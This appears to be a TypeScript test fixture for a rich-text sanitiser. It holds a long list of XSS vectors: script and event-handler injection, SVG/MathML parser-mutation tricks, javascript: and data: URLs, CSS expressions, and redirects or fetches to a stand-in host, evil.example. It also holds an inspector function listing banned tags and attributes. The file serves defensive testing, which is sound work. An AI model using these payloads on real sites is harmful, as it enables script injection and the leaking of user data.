// Hostile rich text of our own making. `JS` in a vector stands for code that, if it ever runs, opens a dialog
// naming the vector; `EVIL` for an outside address whose fetch is caught by the browser test.

const evil = 'https://evil.example/pwned'

const raw: string[] = [
  // scripts
  '<script>JS</script>',
  `<SCRIPT SRC=${evil}.js></SCRIPT>`,
  '<script>/*</script><img src=x onerror=JS>*/</script>',
  '<scr<script>ipt>JS</scr</script>ipt>',
  '<script type="module">JS</script>',
  '<<script>JS//<</script>',
  '<scr\u0000ipt>JS</scr\u0000ipt>',
  // event handlers
  '<img src=x onerror=JS>',
  '<img src="x" onerror="JS">',
  '<IMG SRC=x OnErRoR=JS>',
  '<img src=x onerror="&#97;&#108;&#101;&#114;&#116;(0)">',
  '<img src=x onerror=JS//',
  '<img/src=x/onerror=JS>',
  '<img src=x:alert(alt) onerror=eval(src) alt=0>',
  '<img src=x o\u0000nerror=JS>',
  '<img src=x onerror\u000c=JS>',
  '<img src="x" onload=JS onerror=JS>',
  '<img src="x" alt="\\" onerror=JS">',
  '<body onload=JS>',
  '<div onmouseover=JS>hover</div>',
  '<p onclick=JS>click</p>',
  '<a onfocus=JS autofocus tabindex=1 href=#>x</a>',
  '<details open ontoggle=JS>x</details>',
  '<video><source onerror=JS></video>',
  '<audio src=x onerror=JS></audio>',
  '<input autofocus onfocus=JS>',
  '<select autofocus onfocus=JS></select>',
  '<textarea autofocus onfocus=JS></textarea>',
  '<keygen autofocus onfocus=JS>',
  '<marquee onstart=JS>x</marquee>',
  '<div style="animation:x 1s" onanimationstart=JS>x</div>',
  '<button onclick=JS>btn</button>',
  '<x onclick=JS>custom</x>',
  '<custom-element onclick=JS>custom</custom-element>',
  '<div popover id=p onbeforetoggle=JS>x</div>',
  '<dialog open onclose=JS>x</dialog>',
  '<a href="javascript:void(0)" onmouseover=JS>x</a>',
  '<div id="x"></div><img src=x onerror="document.getElementById(\'x\').innerHTML=\'<img src=x onerror=JS>\'">',
  // SVG and MathML
  '<svg onload=JS>',
  '<svg><script>JS</script></svg>',
  '<svg><animate onbegin=JS attributeName=x dur=1s>',
  '<svg><a><animate attributeName=href values=javascript:JS /><text x=20 y=20>x</text></a></svg>',
  '<svg><set attributeName=onmouseover to=JS /></svg>',
  '<svg><a xlink:href="javascript:JS"><text x=20 y=20>x</text></a></svg>',
  '<svg><use href="data:image/svg+xml,<svg id=\'x\' xmlns=\'http://www.w3.org/2000/svg\'><image href=\'1\' onerror=\'JS\'/></svg>#x"/></svg>',
  '<svg><foreignObject><img src=x onerror=JS></foreignObject></svg>',
  '<svg><desc><![CDATA[</desc><script>JS</script>]]></svg>',
  '<svg><style><img src=x onerror=JS></style></svg>',
  '<svg><style>{font-family:\'<img/src=x onerror=JS>\'}</style></svg>',
  '<svg></p><style><a id="</style><img src=1 onerror=JS>">',
  '<math><mi xlink:href="javascript:JS">x</mi></math>',
  '<math href="javascript:JS">x</math>',
  '<math><mtext><table><mglyph><style><img src=x onerror=JS>',
  '<form><math><mtext></form><form><mglyph><style></math><img src onerror=JS>',
  '<math><mtext><h1><a><h6></a></h6><mglyph><svg><mtext><style><a title="</style><img src onerror=JS>"></style></h1>',
  '<svg><p><style><img src=x onerror=JS></style></p></svg>',
  // mutation through parsing contexts
  '<noscript><p title="</noscript><img src=x onerror=JS>">',
  '<template><img src=x onerror=JS></template>',
  '<xmp><p title="</xmp><img src=x onerror=JS>">',
  '<noembed><img title="</noembed><img src=x onerror=JS>">',
  '<noframes><img title="</noframes><img src=x onerror=JS>">',
  '<iframe><img title="</iframe><img src=x onerror=JS>">',
  '<textarea><img title="</textarea><img src=x onerror=JS>">',
  '<title><img title="</title><img src=x onerror=JS>">',
  '<style><img title="</style><img src=x onerror=JS>">',
  '<!--<img src="--><img src=x onerror=JS//">',
  '<![CDATA[><img src=x onerror=JS>]]>',
  '<plaintext><img src=x onerror=JS>',
  '<table><td><template><img src=x onerror=JS></template></td></table>',
  '<select><template><img src=x onerror=JS></template></select>',
  '<a title="&lt;img src=x onerror=JS&gt;">x</a>',
  // addresses
  '<a href="javascript:JS">x</a>',
  '<a href="JaVaScRiPt:JS">x</a>',
  '<a href="  javascript:JS">x</a>',
  '<a href="java&#x09;script:JS">x</a>',
  '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;JS">x</a>',
  '<a href="javascript&colon;JS">x</a>',
  '<a href="vbscript:msgbox(1)">x</a>',
  '<a href="data:text/html,<script>JS</script>">x</a>',
  '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>',
  '<a href="#/pages/index/index" onclick=JS>x</a>',
  '<a href="/pages/goods/list?x=1&quot; onclick=&quot;JS">x</a>',
  `<a href="${evil}">out</a>`,
  '<a href="//evil.example/pwned">out</a>',
  '<a href="/\\evil.example/pwned">out</a>',
  '<a href="javascript:/pages/index/index">x</a>',
  '<a href="/pages/member/setting" target="_blank" rel="opener">x</a>',
  '<a data-route="javascript:JS">x</a>',
  '<span data-route="https://evil.example/pwned">x</span>',
  '<img src="javascript:JS">',
  '<img src="data:image/svg+xml,<svg onload=JS xmlns=\'http://www.w3.org/2000/svg\'/>">',
  // frames, objects, forms
  '<iframe src="javascript:JS"></iframe>',
  '<iframe srcdoc="<script>JS</script>"></iframe>',
  '<iframe src="data:text/html,<script>JS</script>"></iframe>',
  '<frameset onload=JS>',
  '<object data="javascript:JS"></object>',
  '<object data="data:text/html,<script>JS</script>"></object>',
  `<object type="text/x-scriptlet" data="${evil}"></object>`,
  '<embed src="javascript:JS">',
  '<embed src="data:image/svg+xml,<svg onload=\'JS\' xmlns=\'http://www.w3.org/2000/svg\'/>">',
  `<embed code="${evil}.swf" allowscriptaccess=always>`,
  '<applet code="x">x</applet>',
  '<portal src="javascript:JS"></portal>',
  '<form action="javascript:JS"><button>go</button></form>',
  '<form><button formaction="javascript:JS">go</button></form>',
  '<input type=image src=x onerror=JS>',
  '<isindex action="javascript:JS" type=image>',
  '<form id="x"><input name="attributes"></form>',
  // documents' heads
  '<meta http-equiv="refresh" content="0;url=javascript:JS">',
  `<meta http-equiv="refresh" content="0;url=${evil}">`,
  `<base href="${evil}/"><img src="x.png">`,
  '<base href="javascript:JS//">',
  `<link rel=stylesheet href="${evil}.css">`,
  `<link rel=prefetch href="${evil}">`,
  `<link rel=import href="${evil}">`,
  // style
  `<style>@import '${evil}.css';</style>`,
  `<style>body{background:url(${evil})}</style>`,
  `<p style="background:url(${evil})">x</p>`,
  '<p style="background-image:url(\'javascript:JS\')">x</p>',
  '<p style="width:expression(JS)">x</p>',
  '<p style="behavior:url(x.htc)">x</p>',
  '<p style="-moz-binding:url(x.xml#x)">x</p>',
  `<p style="background:u\\72l(${evil})">x</p>`,
  `<p style="background:image-set('${evil}' 1x)">x</p>`,
  `<ul style="list-style:url(${evil})"><li>x</li></ul>`,
  '<p style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:9999;background:#fff">overlay</p>',
  // fetches from elsewhere
  `<img src="${evil}.png">`,
  '<img src="//evil.example/pwned.png">',
  `<img srcset="${evil}.png 1x">`,
  `<picture><source srcset="${evil}.png"><img></picture>`,
  `<video poster="${evil}.png"></video>`,
  `<table background="${evil}.png"><tr><td>x</td></tr></table>`,
  `<audio src="${evil}.mp3" autoplay></audio>`,
  // names that would shadow the page's globals
  '<a id="__earlyRequests">x</a>',
  '<img name="getElementById">',
  '<img name="cookie">',
]

/** A vector, numbered, with its placeholders filled in. */
export interface Vector {
  /**
   * The zero-based position in `raw`: the first script entry is 0 and the plain `<img src=x
   * onerror=JS>` is 7. It is worked out anew on each load, so an entry added or removed higher up
   * shifts every later number, and an id from a failure can be looked up only in the list that
   * produced it. New entries at the end leave the existing numbers alone. The sanitiser test
   * prints the id before each fault, and the markup carries the same number wherever a placeholder
   * stood, so a printed fault and an opened dialog both lead back to one entry.
   */
  id: number
  /**
   * The markup as hostile input, not yet sanitised: putting it into a live document directly could
   * run its handlers, so it has to pass through the sanitiser first. Each string needs an element
   * of its own. Several leave a tag or a quote open, and `<plaintext>` takes in everything after
   * it, so joined vectors would swallow one another and hide faults. A check on the result should
   * walk the parsed tree, as the inspector does with elements and attributes, and not search for
   * the call: `alert(5)` left behind as plain text is harmless.
   */
  html: string
}

/**
 * Both replacements cover every occurrence, so entry 16, which has `JS` in `onload` and in
 * `onerror`, gets `alert(16)` twice. The second one renumbers calls written out literally as
 * `alert(0)`; for entry 0 it swaps the text for itself, and it cannot hit `alert(10)`, because the
 * match includes the opening bracket. The inserted call has no space, quote or angle bracket, so
 * it fits an unquoted attribute such as `onerror=JS` without ending the value or the tag. An entry
 * with neither text passes through unchanged, as `vbscript:msgbox(1)` does.
 */
export const hostileVectors: Vector[] = raw.map((html, id) => ({
  id,
  html: html.replaceAll('JS', `alert(${id})`).replaceAll('alert(0)', `alert(${id})`),
}))

/** Formatting that must come through: headings, paragraphs, emphasis, lists, our pictures, links to our routes. */
export const harmlessText = [
  '<h2>招商说明</h2>',
  '<p style="color:#333">正文<strong>加粗</strong><em>斜体</em><br>第二行</p>',
  '<ul><li>一</li><li>二</li></ul><ol><li>三</li></ol>',
  '<img src="/uploads/harmless.png" alt="图">',
  '<p><a href="/pages/goods/list?first_category=8">酒水饮料</a></p>',
].join('')

/**
 * What must never be left in rendered rich text, found from its root element. Self-contained source, so a
 * browser test can run it in the page and a unit test in a DOM of its own.
 */
export const inspectRichTextSource = String.raw`(root, origins) => {
  const found = []
  const banned = new Set(['SCRIPT', 'IFRAME', 'FRAME', 'FRAMESET', 'OBJECT', 'EMBED', 'APPLET', 'FORM', 'INPUT', 'BUTTON',
    'TEXTAREA', 'SELECT', 'BASE', 'META', 'LINK', 'STYLE', 'SVG', 'MATH', 'TEMPLATE', 'NOSCRIPT', 'PORTAL', 'KEYGEN', 'ISINDEX'])
  const own = (address) => {
    if (/^data:image\/(png|jpe?g|gif|webp);/i.test(address)) return true
    try {
      const url = new URL(address, location.href)
      return /^https?:$/.test(url.protocol) && origins.includes(url.origin)
    } catch (error) {
      return false
    }
  }
  for (const element of root.querySelectorAll('*')) {
    const tag = element.tagName.toUpperCase()
    if (banned.has(tag)) found.push('a ' + tag.toLowerCase() + ' element')
    for (const { name, value } of Array.from(element.attributes)) {
      const lower = name.toLowerCase()
      if (lower.startsWith('on')) found.push('a handler ' + name)
      if (['href', 'xlink:href', 'action', 'formaction', 'srcset', 'srcdoc', 'data', 'code'].includes(lower)) found.push('an address in ' + name)
      if (['src', 'poster', 'background'].includes(lower) && !own(value)) found.push('an outside file in ' + name + ': ' + value)
      if (lower === 'style' && /url|expression|image-set|behavior|binding|position|\\/i.test(value)) found.push('a style ' + value)
      if ((lower === 'id' || lower === 'name') && !value.startsWith('user-content-')) found.push('a bare ' + lower + ' ' + value)
      if (lower === 'data-route' && (tag !== 'A' || !/^\/pages\//.test(value))) found.push('a forged route ' + value)
    }
  }
  return found
}`
